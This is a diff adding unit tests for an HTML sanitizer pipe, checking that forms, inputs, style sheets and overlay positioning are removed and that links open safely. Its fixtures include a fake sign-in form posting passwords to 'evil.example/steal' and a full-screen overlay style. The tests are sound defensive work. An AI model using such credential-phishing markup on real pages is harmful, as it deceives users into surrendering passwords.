@@ -125,6 +125,59 @@ describe('SafeHtmlPipe', () => {
     expect(shown.querySelector('a')?.getAttribute('href')).toBe('https://example.org/rules');
   });
 
+  it.each([
+    [
+      'a password form posting to another site',
+      '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>' +
+        '<input type="password" name="pw"><button type="submit">Go</button></form>',
+      'Sign in againGo',
+    ],
+    [
+      'loose controls',
+      '<input value="x"><select><option>One</option></select><textarea>Notes</textarea><button formaction="https://evil.example">Send</button>',
+      'OneNotesSend',
+    ],
+    ['a style sheet', '<style>ion-app { display: none }</style><p>Drill</p>', 'Drill'],
+  ])('drops the form parts of %s and keeps its text', (_case, markup, text) => {
+    const shown = render(markup);
+    expect(
+      shown.querySelectorAll('form, input, button, select, option, textarea, style'),
+    ).toHaveLength(0);
+    expect(shown.textContent).toBe(text);
+  });
+
+  it.each([
+    [
+      'a full-screen fixed overlay',
+      'position: fixed; inset: 0px; z-index: 9999; background: white;',
+      'background: white;',
+    ],
+    ['an absolute box', 'position:absolute;top:0;left:0', 'top: 0px; left: 0px;'],
+    ['a sticky bar alone', 'position: sticky', null],
+    ['harmless styles', 'color: red; text-align: center;', 'color: red; text-align: center;'],
+  ])('takes the positioning out of %s', (_case, style, kept) => {
+    const shown = render(`<div style="${style}">Covered?</div>`);
+    expect(shown.querySelector('div')?.getAttribute('style') ?? null).toBe(kept);
+  });
+
+  it.each([
+    ['a plain link', '<a href="https://example.org/rules">Rules</a>'],
+    [
+      'a link asking for the same window',
+      '<a href="https://example.org/rules" target="_self" rel="opener">Rules</a>',
+    ],
+  ])('opens %s outside the app without a handle back', (_case, markup) => {
+    const link = render(markup).querySelector('a');
+    expect(link?.getAttribute('target')).toBe('_blank');
+    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
+  });
+
+  it('leaves anchors without an address as they are', () => {
+    const anchor = render('<a id="top" target="_top">Top</a>').querySelector('a');
+    expect(anchor?.hasAttribute('target')).toBe(false);
+    expect(anchor?.hasAttribute('rel')).toBe(false);
+  });
+
   it('gives a picture without a text alternative an empty one, and keeps a given one', () => {
     const shown = render(
       '<img src="https://media.test/a.png"><img src="https://media.test/b.png" alt="Cone">',
